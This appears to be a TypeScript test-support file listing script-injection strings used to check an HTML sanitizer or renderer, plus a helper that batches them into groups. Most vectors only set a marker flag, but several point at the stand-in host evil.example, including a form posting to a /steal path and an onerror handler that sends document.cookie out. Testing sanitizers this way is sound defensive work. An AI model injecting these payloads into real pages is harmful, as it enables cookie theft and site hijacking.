// Script-injection strings: the blns section and our own (handlers, URL schemes, SVG/MathML, <base>,
// <form action>, mutation cases). Ours set `window.__xss` or reach for the host evil.example.
import { naughtySection } from '../support/naughty'

/**
 * Lists markup strings that betray themselves by setting a window property or calling out to
 * another host, and appends those read from a shared section. The combined list keeps a fixed
 * order, so a caller can pair its results with vectors by index. Views that take one long text use
 * groups instead, which returns reordered batches with the strings that would hide their
 * neighbours at the end.
 */
const flag = 'window.__xss=1'

export const ownVectors = [
  `<img src=x onerror="${flag}">`,
  `<svg><script>${flag}</script></svg>`,
  `<svg onload=${flag}></svg>`,
  `<svg><animate onbegin=${flag} attributeName=x dur=1s></svg>`,
  `<svg><a xlink:href="javascript:${flag}"><text x=20 y=20>点</text></a></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror=${flag}></style></mglyph></table></mtext></math>`,
  `<math><mi xlink:href="javascript:${flag}">x</mi></math>`,
  `<noscript><p title="</noscript><img src=x onerror=${flag}>"></p></noscript>`,
  `<svg></p><style><a id="</style><img src=1 onerror=${flag}>">`,
  `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${flag}>`,
  `<a href="javascript:${flag}">链接</a>`,
  `<a href="  JaVaScRiPt:${flag}">链接</a>`,
  `<a href="data:text/html,<script>parent.${flag}</script>">链接</a>`,
  `<iframe src="javascript:parent.${flag}"></iframe>`,
  `<iframe srcdoc="<script>parent.${flag}</script>"></iframe>`,
  `<object data="javascript:${flag}"></object>`,
  `<embed src="data:text/html,<script>parent.${flag}</script>">`,
  `<base href="http://evil.example/">`,
  `<form action="http://evil.example/steal"><input name=q value=1><button>提交</button></form>`,
  `<meta http-equiv="refresh" content="0;url=http://evil.example/">`,
  `<link rel=stylesheet href="http://evil.example/x.css">`,
  `<style>@import 'http://evil.example/y.css';</style>`,
  `<details open ontoggle=${flag}><summary>x</summary></details>`,
  `<video><source onerror=${flag}></video>`,
  `<input autofocus onfocus=${flag}>`,
  `<img src=x onerror="fetch('http://evil.example/'+document.cookie)">`,
  `<div style="background-image:url(javascript:${flag})">背景</div>`,
  `"><script>${flag}</script>`,
  `'--></style></script><script>${flag}</script>`,
  `<scr<script>ipt>${flag}</scr</script>ipt>`,
]

export const blnsVectors = naughtySection('Script Injection')

export const allVectors = [...ownVectors, ...blnsVectors]

/** Splits the vectors into groups for the views that show one long text; tags that swallow what follows go last. */
export function groups(count: number): string[][] {
  // Matches a listed opening tag only when its own closing tag does not appear later in the
  // string: `<textarea>x` matches, `<textarea>x</textarea>` does not. There is no g flag, so test
  // keeps no position between calls and one regex can serve both filters.
  const swallowing =
    /<(plaintext|textarea|xmp|title|noembed|noframes|iframe|noscript|style|script)\b[^>]*>(?![\s\S]*<\/\1)/i
  const ordered = [
    ...allVectors.filter((v) => !swallowing.test(v)),
    ...allVectors.filter((v) => swallowing.test(v)),
  ]
  // Rounding up keeps every vector, but can yield fewer groups than asked for: 32 vectors in 10
  // groups gives a size of 4, which fills 8 groups, and the 2 empty ones are dropped.
  const size = Math.ceil(ordered.length / count)
  return Array.from({ length: count }, (_, i) => ordered.slice(i * size, (i + 1) * size)).filter(
    (g) => g.length > 0,
  )
}
